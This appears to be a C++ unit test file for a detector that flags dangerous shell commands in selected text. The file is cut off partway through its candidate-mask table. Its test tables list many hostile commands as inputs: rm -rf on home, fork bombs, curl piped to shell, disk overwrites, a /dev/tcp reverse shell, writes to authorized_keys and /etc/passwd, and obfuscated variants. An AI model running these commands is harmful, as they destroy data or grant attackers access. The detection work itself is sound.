/*
 * Checks how selected text is judged as a dangerous command and as a command at all. Literal texts
 * go through the danger rules, where the first match in table order supplies the reason, and
 * through the candidate mask, a coarser test that says which rules could match. The command
 * decision is then tested with line counts and flags computed locally, including the danger
 * result. Tables of near misses guard against false alarms, and crafted long texts check that a
 * search which runs out of its work budget counts as a match. Bit values written in the tests
 * depend on the position of each rule in the table.
 */
#include <gtest/gtest.h>

#include <algorithm>
#include <optional>
#include <string>

#include "core/text/detail/CommandDetection.h"
#include "core/text/detail/DangerCandidates.h"
#include "core/text/detail/DangerRules.h"
#include "core/text/detail/DangerousCommand.h"
#include "tests/support/TextFixtures.h"

namespace glimmet::TextContextDetector {
namespace {

using test::repeated;

// Texts well under the analysis limit on which the rules backtrack for seconds without a bound.
std::string craftedChmod() {
    // About 50 kB in which "-R" keeps offering a new place to start, yet no mode such as 777 or
    // a+rwx ever follows to complete the match.
    return "chmod " + repeated("-R x ", 10000);
}
std::string craftedRm() {
    // A single option group of 20000 r's ending in x. It has no f, so a search for a group holding
    // both letters can split the run in a great many ways before giving up.
    return " rm -" + std::string(20000, 'r') + "x";
}
std::string craftedDd() {
    // 51000 / 8 is 6375 copies of an eight-byte piece, each of which looks like the start of a dd
    // command.
    std::string text = repeated(" dd xxxx", 51000 / 8);  // 51 kB
    // Puts the one "=" at offset 25500, which is the first x of a copy since 25500 mod 8 is 4. The
    // mask test shows that "dd x" sets no bit while "dd=" does, so without this byte the text
    // would not even be a candidate for the dd rule. No "if=" arises from it.
    text[text.size() / 2] = '=';
    return text;
}

// Looks a rule up by its bit, not by index. The bit must belong to a rule in the table, because
// the iterator found is dereferenced directly.
const DangerRule& ruleWithBit(std::uint32_t bit) {
    const auto& rules = dangerRules();
    return *std::find_if(rules.begin(), rules.end(), [&](const DangerRule& r) { return r.bit == bit; });
}

// Pins the table as a whole, since both the order of reasons and the bits are relied on elsewhere.
// Inserting a rule in the middle would shift the later bits and change which reason wins when
// several rules match. Two neighbouring rules share one reason on purpose of the table: the mask
// test gives redirections bit 0x1000000 and ln or sed bit 0x2000000.
TEST(CommandDetectionTest, DangerRulesInTableOrder) {
    const auto& rules = dangerRules();
    // The first eleven keep their order; the later families follow them.
    const char* reasons[] = {"rm -rf",
                             "fork bomb (:(){)",
                             "pipe to shell",
                             "write to /dev/",
                             "mkfs",
                             "dd if=",
                             "diskutil erase",
                             "chmod -R 777",
                             "shutdown",
                             "reboot",
                             "sudo",
                             "find -delete",
                             "overwrite disk",
                             "run downloaded code",
                             "reverse shell",
                             "stop the system",
                             "recursive chmod/chown",
                             "move home or system folder",
                             "crontab -r",
                             "write to authorized_keys",
                             "rm -r home or system folder",
                             "git clean home or system folder",
                             "run downloaded file",
                             "destructive one-liner",
                             "overwrite dotfile, /etc or key",
                             "overwrite dotfile, /etc or key",
                             "rsync --delete into home or system folder",
                             "truncate home files"};
    // Stops before the loop if the sizes differ, as a longer rule table would index past the end
    // of the reasons.
    ASSERT_EQ(rules.size(), std::size(reasons));
    for (std::size_t i = 0; i < rules.size(); ++i) {
        // Rule i owns bit i: "sudo" at index 10 has 0x0400. With 28 rules the highest bit is
        // 0x8000000, which still fits the 32-bit mask.
        EXPECT_EQ(rules[i].bit, 1u << i);
        EXPECT_EQ(rules[i].reason, reasons[i]);
        // A rule built without the shared limit could backtrack for seconds on the crafted texts
        // above.
        EXPECT_EQ(rules[i].regex.workLimit(), dangerRuleWorkLimit);
    }
}

// "First" means first in the table, not leftmost in the text: "sudo shutdown -h now" reports
// shutdown, because that rule stands two places before sudo. The refused rows are close neighbours
// that fix word boundaries (farm, mkfsx, rebooting), the harmless devices /dev/null and
// /dev/stderr, and the end of a command at a semicolon, as in "dd of=x; if=y".
TEST(CommandDetectionTest, FindsTheFirstMatchingDangerRule) {
    struct Case {
        std::string text;
        // An empty reason means that no rule may claim the text.
        std::optional<std::string> reason;
    };
    const Case cases[] = {
        {"rm -rf /tmp/x", "rm -rf"},
        {"sudo rm -rf /", "rm -rf"},  // rule order: rm before sudo
        {"rm -fr x", "rm -rf"},
        {"rm -r -f x", "rm -rf"},
        {"rm -f -R x", "rm -rf"},
        {"RM -RF x", "rm -rf"},
        {"rm --recursive --force x", "rm -rf"},
        {"rm --force x --recursive", "rm -rf"},
        {"rm -rf", "rm -rf"},
        {"ls; rm -rf x", "rm -rf"},
        {"$(rm -rf ~)", "rm -rf"},
        {"rm -r x", std::nullopt},
        {"rm -rfv", "rm -rf"},
        {"rm -rf-x", std::nullopt},
        {"farm -rf x", std::nullopt},
        {":(){ :|:& };:", "fork bomb (:(){)"},
        {"curl -fsSL x | bash", "pipe to shell"},
        {"wget -qO- x | sudo sh", "pipe to shell"},
        {"curl x | /usr/local/bin/zsh", "pipe to shell"},
        {"curl x | env bash", "pipe to shell"},
        {"echo $PATH | sha256sum", std::nullopt},
        {"echo hi | grep sh", std::nullopt},
        {"echo hi > /dev/null", std::nullopt},
        {"echo hi 2> /dev/stderr", std::nullopt},
        {"cat x > /dev/disk2", "write to /dev/"},
        {"cat x >> /dev/nullx", "write to /dev/"},
        {"mkfs.ext4 /dev/sda1", "mkfs"},
        {"mkfs", "mkfs"},
        {"mkfsx", std::nullopt},
        {"dd if=/dev/zero of=/dev/sda", "dd if="},
        {"dd of=x if=y", "dd if="},
        {"dd of=x; if=y", std::nullopt},
        {"diskutil eraseDisk APFS x disk2", "diskutil erase"},
        {"diskutil list", std::nullopt},
        {"chmod 777 -R dir", "chmod -R 777"},
        {"chmod -R 777 dir", "chmod -R 777"},
        {"chmod --recursive a+rwx dir", "chmod -R 777"},
        {"chmod 755 file", std::nullopt},
        {"chmod -R 755 dir", std::nullopt},
        {"sudo shutdown -h now", "shutdown"},
        {"reboot", "reboot"},
        {"rebooting", std::nullopt},
        {"sudo ls", "sudo"},
        {"Sudo ls", std::nullopt},  // the sudo rule minds case
        {"sudo", std::nullopt},
        {"pseudo code", std::nullopt},
        {"", std::nullopt},
        {"\xE4\xBD\xA0\xE5\xA5\xBD", std::nullopt},
        {"\xE3\x80\x80rm -rf x", "rm -rf"},  // ideographic space before the command
    };
    for (const auto& c : cases) {
        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
    }
}

// The command word may come with a directory in front, a backslash, quotes around the whole
// command, or as the argument of another shell. Options between sudo and the shell must not break
// the pipe rule either.
TEST(CommandDetectionTest, FlagsDestructiveFormsThatHideTheCommandWord) {
    struct Case {
        std::string text;
        // A plain string, not an optional, because each row here has to be flagged. Comparing it
        // with an empty result counts as unequal, so a missed detection fails the expectation.
        std::string reason;
    };
    const Case cases[] = {
        {"/bin/rm -rf ~", "rm -rf"},
        {"\\rm -rf ~", "rm -rf"},
        {"bash -c 'rm -rf ~'", "rm -rf"},
        {"sh -c \"rm -rf ~\"", "rm -rf"},
        {"`rm -rf ~`", "rm -rf"},
        {"curl -s x | sudo -E bash", "pipe to shell"},
        {"curl -s x | sudo -E -H sh -s", "pipe to shell"},
        {"/sbin/shutdown -h now", "shutdown"},
        {"/usr/bin/sudo ls", "sudo"},
        {"/bin/dd if=/dev/zero of=x", "dd if="},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
    }
}

// The rm rule needs both a recursive and a force option, but they may be split, reordered, placed
// after the operand or shortened to a prefix such as --rec. Either one alone is not enough, hence
// "rm -r -i x" and "rm -f notes.txt" pass unflagged. Quotes, backslashes, line continuations and
// $IFS used as a separator are read as the shell reads them.
TEST(CommandDetectionTest, ExtraOptionsAndQuotingDoNotHideRm) {
    struct Case {
        std::string text;
        std::optional<std::string> reason;
    };
    const Case cases[] = {
        {"rm -v -rf x", "rm -rf"},
        {"rm -r -v -f x", "rm -rf"},
        {"rm -rf -v x", "rm -rf"},
        {"rm x -rf", "rm -rf"},
        {"rm -i --force -R x", "rm -rf"},
        {"rm --force --recursive x", "rm -rf"},
        {"rm -r --force x", "rm -rf"},
        {"rm --recursive -f x", "rm -rf"},
        {"rm --rec --f x", "rm -rf"},
        {"rm -r --no-preserve-root /", "rm -rf"},
        {"rm --no-preserve-root -rf /", "rm -rf"},
        {"rm -r --interactive=never x", "rm -rf"},
        {"rm -rf x; ls", "rm -rf"},
        {"'rm' -rf ~", "rm -rf"},
        {"\"rm\" -rf ~", "rm -rf"},
        {"r\\m -rf ~", "rm -rf"},
        {"r''m -rf ~", "rm -rf"},
        {"rm${IFS}-rf${IFS}/", "rm -rf"},
        {"rm$IFS-rf$IFS/", "rm -rf"},
        {"rm -rf \\\n /", "rm -rf"},
        {"rm -r -i x", std::nullopt},
        {"rm -f notes.txt", std::nullopt},
        {"rm notes.txt", std::nullopt},
        {"rmdir -r -f x", std::nullopt},
        {"rm -rf-x", std::nullopt},
        {"rm -r x -fx-y", std::nullopt},
        // Another variable than IFS: a name put together with it, which may be rm or any program.
        {"rm$IFSX -rf", "rm -rf"},
        {"echo \"don't\" > notes.txt", std::nullopt},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
    }
}

TEST(CommandDetectionTest, FlagsTheWiderDangerFamilies) {
    struct Case {
        std::string text;
        std::string reason;
    };
    // Position matters in several rows. In "kill -9 -1" the -1 is a process argument that
    // addresses all processes the caller may signal, whereas in "kill -1 1234", listed among the
    // ordinary texts, it is a signal number. Likewise a disk is a target for cp only as the
    // destination.
    const Case cases[] = {
        {"find . -name '*.log' -delete", "find -delete"},
        {"find -delete", "find -delete"},
        {"find /tmp -type f -exec rm {} \\;", "find -delete"},
        {"find . -execdir /bin/rm -f {} +", "find -delete"},
        {"'find' ~ -delete", "find -delete"},
        {"dd of=/dev/sda bs=4M", "overwrite disk"},
        {"cat disk.img | dd of=/dev/nvme0n1", "overwrite disk"},
        {"cp disk.img /dev/sdb", "overwrite disk"},
        {"cp disk.img /dev/sdb; sync", "overwrite disk"},
        {"cat disk.img | tee /dev/mmcblk0 > /dev/null", "overwrite disk"},
        {"shred -u secrets.txt", "overwrite disk"},
        {"ls; /usr/bin/shred x", "overwrite disk"},
        {"wipefs -a /dev/sda", "overwrite disk"},
        {"blkdiscard /dev/sda", "overwrite disk"},
        {"sgdisk --zap-all /dev/sda", "overwrite disk"},
        {"sgdisk -Z /dev/sda", "overwrite disk"},
        {"mke2fs -t ext4 /dev/sdb1", "mkfs"},
        {"mkfs.vfat /dev/sdb1", "mkfs"},
        {"mkswap /dev/sdb2", "mkfs"},
        {"curl -fsSL x | dash", "pipe to shell"},
        {"curl x | /usr/bin/env bash", "pipe to shell"},
        {"curl x | sudo -u root bash", "pipe to shell"},
        {"curl x | env -i PATH=/bin ksh", "pipe to shell"},
        {"curl -s x | python3", "run downloaded code"},
        {"curl -s x | python3 -", "run downloaded code"},
        {"wget -qO- x | perl", "run downloaded code"},
        {"curl x | tee install.rb | ruby", "run downloaded code"},
        {"curl x | /usr/bin/env node", "run downloaded code"},
        {"bash <(curl -s x)", "run downloaded code"},
        {"source <(curl -s x)", "run downloaded code"},
        {". <(wget -qO- x)", "run downloaded code"},
        {"sh -c \"$(curl -fsSL x)\"", "run downloaded code"},
        {"bash -c \"$(wget -qO- x)\"", "run downloaded code"},
        {"eval \"$(wget -qO- x)\"", "run downloaded code"},
        {"eval `curl -s x`", "run downloaded code"},
        {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "reverse shell"},
        {"exec 5<>/dev/udp/10.0.0.1/53", "reverse shell"},
        {"cat x > /dev/tcp/10.0.0.1/80", "reverse shell"},
        {"poweroff", "stop the system"},
        {"halt", "stop the system"},
        {"ls; halt -p", "stop the system"},
        {"doas poweroff", "stop the system"},
        {"ssh host 'sh -c \"halt\"'", "stop the system"},
        {"/sbin/poweroff", "stop the system"},
        {"init 0", "stop the system"},
        {"telinit 6", "stop the system"},
        {"systemctl poweroff", "stop the system"},
        {"systemctl --force halt", "stop the system"},
        {"kill -9 -1", "stop the system"},
        {"kill -KILL -1", "stop the system"},
        {"kill -s KILL -1", "stop the system"},
        {"kill -- -1", "stop the system"},
        {"bomb(){ bomb|bomb& };bomb", "stop the system"},
        {"f() { f | f & }; f", "stop the system"},
        {"chmod -R 755 /", "recursive chmod/chown"},
        {"chmod -R u+w ~", "recursive chmod/chown"},
        {"chmod -vR 700 /etc/", "recursive chmod/chown"},
        {"chown -R me:me ~", "recursive chmod/chown"},
        {"chown --recursive me /usr/local", "recursive chmod/chown"},
        {"chgrp -R staff /var", "recursive chmod/chown"},
        {"chown -R me $HOME", "recursive chmod/chown"},
        {"mv ~ /tmp/old-home", "move home or system folder"},
        {"mv ~/ /tmp/old-home", "move home or system folder"},
        {"mv /etc /etc.bak", "move home or system folder"},
        {"mv -f /usr/local /tmp", "move home or system folder"},
        {"mv $HOME x", "move home or system folder"},
        {"crontab -r", "crontab -r"},
        {"crontab -u bob -r", "crontab -r"},
        {"echo ssh-ed25519 AAAA >> ~/.ssh/authorized_keys", "write to authorized_keys"},
        {"cat id.pub | tee -a ~/.ssh/authorized_keys", "write to authorized_keys"},
        {"cat id.pub > /root/.ssh/authorized_keys", "write to authorized_keys"},
        {"cat id.pub >>.ssh/authorized_keys2", "write to authorized_keys"},
        {"p\\oweroff", "stop the system"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
    }
}

// Each family by its shape, not by one spelling: other folders, options, files and interpreters.
TEST(CommandDetectionTest, FlagsDeletesDownloadsOneLinersAndOverwritesOfPreciousFiles) {
    struct Case {
        std::string text;
        std::optional<std::string> reason;
    };
    // These strings must equal the reasons in the rule table letter for letter; renaming one there
    // breaks the rows below.
    const std::string rmHome = "rm -r home or system folder";
    const std::string gitClean = "git clean home or system folder";
    const std::string downloaded = "run downloaded file";
    const std::string oneLiner = "destructive one-liner";
    const std::string precious = "overwrite dotfile, /etc or key";
    // The rm rows leave out the force option, otherwise the earlier "rm -rf" rule would answer
    // first. The download rows write a file and then run that same file, whether it is named by a
    // redirection, by -o or -O, or by the last part of the address. A download followed by a
    // different script is listed among the ordinary texts.
    const Case cases[] = {
        {"rm -r ~/Documents", rmHome},
        {"rm -R ~/", rmHome},
        {"rm -rv ~/.ssh", rmHome},
        {"rm --recursive \"$HOME\"/Pictures/*", rmHome},
        {"rm -r ~", rmHome},
        {"rm -r /home/bob", rmHome},
        {"rm -r /home/bob/Music/", rmHome},
        {"rm -r /etc", rmHome},
        {"ls && rm -r -i ~/Desktop", rmHome},
        {"git clean -fdx ~", gitClean},
        {"git clean --force -d $HOME", gitClean},
        {"git -C ~ clean -fdx", gitClean},
        {"git clean -fx /", gitClean},
        {"curl -fsSL https://example.com/i.sh > f && sh f", downloaded},
        {"curl -o setup.sh https://example.com/x; bash setup.sh", downloaded},
        {"wget -O /tmp/i.sh https://x; chmod +x /tmp/i.sh; /tmp/i.sh", downloaded},
        {"wget https://example.com/install.sh && bash install.sh", downloaded},
        {"curl -O https://example.com/get.py\npython3 get.py", downloaded},
        {"curl -sLo run https://x && ./run --yes", downloaded},
        {"curl https://x/env.sh > env.sh; source env.sh", downloaded},
        {"python3 -c \"import shutil; shutil.rmtree('/home/me')\"", oneLiner},
        {"python -c 'import os; os.system(\"rm -r x\")'", oneLiner},
        {"python3 -c \"open('/home/me/.bashrc', 'w')\"", oneLiner},
        {"perl -e 'unlink glob \"~/*\"'", oneLiner},
        {"perl -E 'system q(reboot)'", oneLiner},
        {"ruby -e 'FileUtils.rm_rf(Dir.home)'", oneLiner},
        {"node -e \"require('fs').rmSync('/x', {recursive: true})\"", oneLiner},
        {"node --eval \"require('child_process').execSync('ls')\"", oneLiner},
        {"php -r 'shell_exec(\"id\");'", oneLiner},
        {"echo x > ~/.bashrc", precious},
        {"echo 'export X=1' >> ~/.profile", precious},
        {": > /etc/passwd", precious},
        {"> /etc/hosts", precious},
        {"truncate -s 0 ~/.ssh/id_ed25519", precious},
        {"printf x | tee ~/.zshrc", precious},
        {"cat key | tee -a /etc/ssh/sshd_config", precious},
        {"cp evil.conf ~/.gitconfig", precious},
        {"mv /tmp/x /home/bob/.profile", precious},
        {"cat /dev/zero | dd of=~/.ssh/id_rsa bs=1k", precious},
        {"echo > id_rsa", precious},
        {"openssl genrsa > server.key", precious},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
    }
}

// Three classes the rules read as the shell would: a relative path after a cd into home or a system
// folder names something there; the files a write can plant code or access in (ssh's own files,
// autostart entries, user services) count with the dotfiles, whatever writes them (a redirection,
// cp, mv, ln, an in-place edit); and a command whose name comes from an expansion is dangerous
// whenever its arguments are.
TEST(CommandDetectionTest, FlagsRelativeDeletesAfterCdPlantedFilesAndExpandedCommandNames) {
    struct Case {
        std::string text;
        std::optional<std::string> reason;
    };
    // Shared by direct deletes and by deletes of a relative path after a cd; the rule does not
    // tell the two apart in its reason.
    const std::string rmHome = "rm -r home or system folder";
    const std::string gitClean = "git clean home or system folder";
    // Also expected for "mv x ~/.ssh/authorized_keys". The "write to authorized_keys" rule stands
    // earlier in the table, so it must not claim mv and has to keep to forms such as redirections
    // and tee.
    const std::string precious = "overwrite dotfile, /etc or key";
    const std::string rsync = "rsync --delete into home or system folder";
    // Assigned values are followed step by step: in "a=r; b=$a; b+=m; $b -rf ~" b becomes r, then
    // rm. A name that cannot be worked out, as in "$(echo rm) -rf ~", is judged by its arguments.
    // Quoting and position still count, so '$c' in single quotes and $x after echo stay unflagged.
    // A second cd cancels the first, and a deeper project folder is not treated as home itself.
    const Case cases[] = {
        {"cd ~ && rm -r Documents", rmHome},
        {"cd && rm -r Documents", rmHome},
        {"cd $HOME; rm --recursive Music", rmHome},
        {"cd /etc\nrm -r ssh", rmHome},
        {"cd ~ && git clean -fdx", gitClean},
        {"cd / && git clean --force -d", gitClean},
        {"mv x ~/.ssh/authorized_keys", precious},
        {"cp x ~/.ssh/config", precious},
        {"ln -sf /dev/null ~/.bash_history", precious},
        {"sed -i 's/x/y/' /etc/passwd", precious},
        {"sed --in-place -e s/a/b/ ~/.profile", precious},
        {"perl -pi -e 's/a/b/' /etc/hosts", precious},
        {"cat > ~/.ssh/config", precious},
        {"echo x > ~/.config/autostart/evil.desktop", precious},
        {"tee ~/.config/systemd/user/x.service < unit", precious},
        {"$(echo rm) -rf ~", "rm -rf"},
        {"x=rm; $x -rf ~", "rm -rf"},
        {"`printf rm` -r ~/Documents", rmHome},
        {"\"$cmd\" 777 -R dir", "chmod -R 777"},
        {"${TOOL} if=/dev/zero of=/dev/sda", "dd if="},
        {"$c . -delete", "find -delete"},
        {"X=1 $run -rf ~", "rm -rf"},
        {"cd ~ && $x -r Documents", rmHome},
        // Home reached by a path that climbs from it, a mirror into home or a system folder, and a
        // command name put together from values.
        {"cd ~/.. && rm -r u", rmHome},
        {"cd $HOME/../.. && rm -r home", rmHome},
        {"cd ${HOME}/x/.. ; rm --recursive Music", rmHome},
        {"rm -r ~/../u", rmHome},
        {"rm -r $HOME/../../etc", rmHome},
        {"cd ~/../.. && git clean -fdx", gitClean},
        {"rsync -a --delete /tmp/empty/ ~/", rsync},
        {"rsync -a --delete /tmp/empty/ ~", rsync},
        {"rsync -av --delete-after src/ $HOME/", rsync},
        {"rsync --del -r x/ /etc/", rsync},
        {"doas rsync -a --delete-excluded /tmp/e/ /usr/", rsync},
        {"rsync -a /tmp/empty/ / --delete", rsync},
        {"rsync -a --delete x/ ~/../", rsync},
        {"x=r; ${x}m -rf ~", "rm -rf"},
        {"a=r b=m; $a$b -rf ~", "rm -rf"},
        {"r$(echo m) -rf ~", "rm -rf"},
        {"/bin/$t -rf ~", "rm -rf"},
        {"p=rsy; ${p}nc -a --delete /tmp/e/ ~/", rsync},
        // A mirror into a folder of home; a command made of values assigned over several steps, a
        // string run as a command, an alias; truncating files of home.
        {"rsync -a --delete /tmp/empty/ ~/Documents/", rsync},
        {"rsync -a --delete-after /tmp/e/ /home/ann/Music", rsync},
        {"x=rm; y=-rf; $x $y ~", "rm -rf"},
        {"a=r; b=$a; b+=m; $b -rf ~", "rm -rf"},
        {"f=-r; export f=\"$f\"f; rm $f ~", "rm -rf"},
        {"c=\"rm -rf\"; $c ~", "rm -rf"},
        {"c='rm -r'; nohup $c ~/Music", rmHome},
        {"declare -x c='rm -rf'; ${c} ~", "rm -rf"},
        {"alias r='rm -rf'; r ~", "rm -rf"},
        {"alias -g r='rm -r' l=ls; l; r ~/Documents", rmHome},
        {"alias sync=\"rsync -a --delete\"\nsync /tmp/e/ ~/", rsync},
        {"truncate -s 0 ~/Documents/*", "truncate home files"},
        {"truncate --size=0 $HOME/thesis.txt", "truncate home files"},
        {"doas truncate -s 0 /home/ann/notes.md", "truncate home files"},
        // The cd moves elsewhere first, or the path is plain: nothing to say.
        {"cd project && rm -r build", std::nullopt},
        {"cd ~ && cd project && rm -r build", std::nullopt},
        {"cd ~/project && git clean -fdx", std::nullopt},
        {"cd ~ && ls -r Documents", std::nullopt},
        {"cd ~ && git clean -n", std::nullopt},
        {"echo x >> ~/.ssh/authorized_keys.notes", std::nullopt},
        {"cat ~/.ssh/config", std::nullopt},
        {"cp ~/.ssh/config ~/backup/ssh-config", std::nullopt},
        {"sed -n 1p /etc/passwd", std::nullopt},
        {"sed 's/x/y/' /etc/passwd > out.txt", std::nullopt},
        {"ln -s ~/dotfiles/vimrc ~/vimrc.link", std::nullopt},
        {"echo x > ~/.config/autostart.txt", std::nullopt},
        {"$EDITOR notes.txt", std::nullopt},
        {"\"$SHELL\" -l", std::nullopt},
        {"$HOME/bin/tool -rf ~", std::nullopt},
        {"echo $x -rf ~", std::nullopt},
        {"x=$(date); echo $x", std::nullopt},
        {"cd ~/..project && rm -r build", std::nullopt},
        {"cd ~/project/sub/.. && rm -r build", std::nullopt},
        {"rsync -a --delete ~/ /mnt/backup/home/", std::nullopt},
        {"rsync -a --delete src/ ~/project/site/", std::nullopt},
        {"rsync -a src/ ~/", std::nullopt},
        {"rsync -a --delete src/ host:~/", std::nullopt},
        {"rsync -a --delete-after ~/docs/ backup/", std::nullopt},
        {"${EDITOR}x notes.txt", std::nullopt},
        {"echo ${x}m -rf ~", std::nullopt},
        {"alias ll='ls -la'; ll ~", std::nullopt},
        {"x=build; rm -r $x", std::nullopt},
        {"d=~/project/out; rm -r $d", std::nullopt},
        {"c='rm -rf'; echo '$c' ~", std::nullopt},
        {"truncate -s 0 build/app.log", std::nullopt},
        {"truncate -s 1G disk.img", std::nullopt},
        {"rsync -a src/ ~/Documents/", std::nullopt},
    };
    for (const auto& c : cases) {
        // An EXPECT keeps the loop going, so one run lists all the rows that a rule change has
        // altered, each with its text.
        EXPECT_EQ(detectDangerousCommand(c.text), c.reason) << c.text;
    }
}

// Guards against false alarms with texts that share words with the rules but lack one needed part:
// a source instead of a target (cp /dev/sdb disk.img), a dry run (git clean -n ~), a project
// folder instead of home, a public key instead of a private one, or prose that merely mentions a
// command. When a rule is widened, its new near misses belong here.
TEST(CommandDetectionTest, OrdinaryCommandsAndProseStayUnflagged) {
    const std::string texts[] = {
        "rm notes.txt",
        "find . -name x",
        "find . -name '*.log' -print",
        "python script.py",
        "echo '{}' | python -m json.tool",
        "curl -o install.sh https://example.com/install.sh",
        "echo \"$(curl -s x)\"",
        "dd of=/dev/null bs=1M count=1",
        "cp /dev/sdb disk.img",
        "cp notes.txt ~/backup/",
        "a shred of evidence",
        "Please halt the build until Monday.",
        "bring it to a halt",
        "init 3",
        "git init",
        "systemctl restart nginx",
        "kill -9 1234",
        "kill -1 1234",
        "chmod 755 /usr/local/bin/tool",
        "chmod -R u+w ~/project",
        "echo x > ~/.config/tool/settings.json",
        "chown -R www-data /var/www/html",
        "chmod -r /",  // not recursive: removes the read bit
        "mv x ~",
        "mv ~/a.txt ~/b.txt",
        "crontab -l",
        "crontab -e",
        "cat ~/.ssh/authorized_keys",
        "ssh-copy-id host",
        "echo x >> ~/.ssh/my_authorized_keys",
        "echo x >> ~/.ssh/authorized_keys.notes",
        "The installer will find the files and delete the old ones.",
        "We init the repo, then move on; the team can't halt now.",
        "rm -r build/",
        "rm -r ~/project/build",
        "rm -r ./node_modules",
        "git clean -fdx",
        "git clean -n ~",
        "git clean -fdx ~/project/build",
        "curl -o data.json https://example.com/x && python3 process.py",
        "wget https://example.com/a.tar.gz && tar xzf a.tar.gz",
        "curl -s https://x > out.txt; cat out.txt",
        "python3 -c \"print(42)\"",
        "perl -ne 'print if /x/' file",
        "node -e \"console.log(process.version)\"",
        "python3 script.py --remove-old",
        "cat ~/.bashrc > backup.txt",
        "grep PATH ~/.profile",
        "echo x > notes.txt",
        "cp ~/.bashrc ~/bashrc.bak",
        "ssh-keygen -t ed25519 -f ~/.ssh/id_ed25519",
        "cat ~/.ssh/id_ed25519.pub",
        "echo key > id_rsa.pub",
        "Edit ~/.bashrc and /etc/hosts by hand; remove the old id_rsa from the server.",
        "Use curl to fetch the script, then run sh to install it.",
        "In Python, shutil.rmtree deletes a tree; git clean removes untracked files.",
        "If x > 3 then y >= 2.",
    };
    for (const auto& text : texts) {
        // No reason at all is accepted, so a search that runs out of budget on one of these texts
        // would fail here just like a real match.
        EXPECT_EQ(detectDangerousCommand(text), std::nullopt) << text;
    }
}

// Long selections that wake many rules must stay within the shared budget: running out would mark
// an ordinary text as dangerous.
TEST(CommandDetectionTest, LongOrdinaryTextsStayWithinTheSharedBudget) {
    // Integer division keeps whole copies of the line, so the result is at most 51000 bytes and
    // stays below the 51200 asserted in the loop.
    const auto filled = [](std::string_view line) { return repeated(line, 51000 / line.size()); };
    // The first text touches many rules at once (find, mv, kill, chmod, curl with a pipe, init,
    // tee, shred, dd) without completing any of them. The second holds a real sudo command on each
    // line and a curl pipe that ends in tar, not in a shell.
    const std::string texts[] = {
        filled("Use find to look for files; then mv them to ~/backup/ and kill -HUP the daemon, "
               "chmod -R u+w dir, curl (see) | less, init the repo, the halting problem, tee up a "
               "shred of dd=3 and don't worry.\n"),
        filled("sudo apt install tool && curl -fsSL https://example.com/a.tar.gz | tar xz -C ~/opt\n"),
    };
    for (const auto& text : texts) {
        ASSERT_LT(text.size(), 51200u);
        // The sudo text is rightly flagged, but its reason has to be "sudo". That rule comes after
        // ten others, so an earlier rule running out of budget would show up as a different
        // reason.
        EXPECT_EQ(detectDangerousCommand(text),
                  text.starts_with("sudo") ? std::optional<std::string>("sudo") : std::nullopt);
    }
}

// Running out of work is resolved towards caution: the text is reported with the reason of the
// rule that could not finish. Treating it as no match would let padding hide a dangerous command.
TEST(CommandDetectionTest, ARunawayDangerSearchCountsAsAMatch) {
    struct Case {
        std::string name;
        std::string text;
        // Selects the rule by its table bit; 0x0080 is 1 << 7, the chmod rule at index 7.
        std::uint32_t bit;
    };
    const Case cases[] = {
        {"chmod", craftedChmod(), 0x0080},
        {"rm", craftedRm(), 0x0001},
        {"dd", craftedDd(), 0x0020},
    };
    for (const auto& c : cases) {
        ASSERT_LT(c.text.size(), 51200u) << c.name;
        // The rule is searched directly first, which proves that the text really exhausts the
        // budget. Without that step the next expectation could also pass through an ordinary
        // match.
        const DangerRule& rule = ruleWithBit(c.bit);
        // None of these texts holds the dangerous form; the search runs out before it can tell.
        EXPECT_EQ(rule.regex.search(c.text), BoundedRegex::Search::timedOut) << c.name;
        // Equality with this rule's own reason also shows that no rule before it in the table
        // matches or runs out on the same text.
        EXPECT_EQ(detectDangerousCommand(c.text), rule.reason) << c.name;
    }
}

// Masks are compared exactly, so a superfluous bit fails as well as a lacking one. A bit promises
// no match: "rm -x" sets 0x0001 although the rm rule needs recursive and force options. It says
// that the cheap signs are there, such as a command word at a word start followed by a break.
TEST(CommandDetectionTest, CandidateMaskNamesTheRulesThatCanMatch) {
    struct Case {
        std::string text;
        std::uint32_t mask;
    };
    // Bits add up when several rules are possible. "rm -r ~" gives 0x0001 for the rm -rf rule plus
    // 0x100000 for the home folder rule, and "cd ~; rm -r x" gives the same pair because the
    // folder may come from the cd. Letter case follows the rules: "RM -x" counts, "SUDO x" does
    // not. A byte of a non-ASCII character counts as a break before a word.
    const Case cases[] = {
        {"", 0},
        {"hello world", 0},
        {"rm -x", 0x0001},
        {"RM -x", 0x0001},
        {"rm", 0},  // no break after the word
        {"rmdir -p", 0},
        {"farm -x", 0},  // not at a word start
        {"\xE4\xBD\xA0rm -x", 0x0001},
        {":(){", 0x0002},
        {":()", 0},
        {"a|bash", 0x0004},  // "sh" counts inside a word
        {"a|SH", 0x0004},
        {">/dev/x", 0x0008},
        {">/DEV/x", 0},  // "/dev/" must be lower case
        {"mkfsx", 0x0010},
        {"dd=", 0x0020},
        {"dd x", 0},
        {"DiskUtil", 0x0040},
        {"chmod", 0x0080},
        {"shutdown", 0x0100},
        {"reboot", 0x0200},
        {"sudo x", 0x0400},
        {"SUDO x", 0},
        {"sudo", 0},
        {"/dev", 0},
        {"sudo rm -rf / | sh > /dev/sda; dd if=x", 0x0001 | 0x0004 | 0x0008 | 0x0020 | 0x0400 | 0x100000},
        {"find -x", 0x0800},
        {"finder -x", 0},
        {"dd of=/dev/x", 0x1000 | 0x0020},
        {"cp x /dev/x", 0x1000},
        {"shred", 0x1000},
        {"Wipefs", 0x1000},
        {"curl|", 0x2000},
        {"wget $(", 0x2000},
        {"curl x", 0},
        {"/dev/tcp/", 0x4000},
        {"/dev/udp", 0},
        {"halt", 0x8000},
        {"kill -1", 0x8000},
        {"f(){|", 0x8000},
        {"chown -R /", 0x10000},
        {"chmod -R x", 0x0080},
        {"mv ~", 0x20000},
        {"crontab -r", 0x40000},
        {"authorized_keys >", 0x80000},
        {"authorized_keys", 0},
        {"rm -r ~", 0x0001 | 0x100000},
        {"git clean -f /", 0x200000},
        {"git clean -f", 0},
        {"curl x;sh", 0x400000},
        {"curl x;", 0},
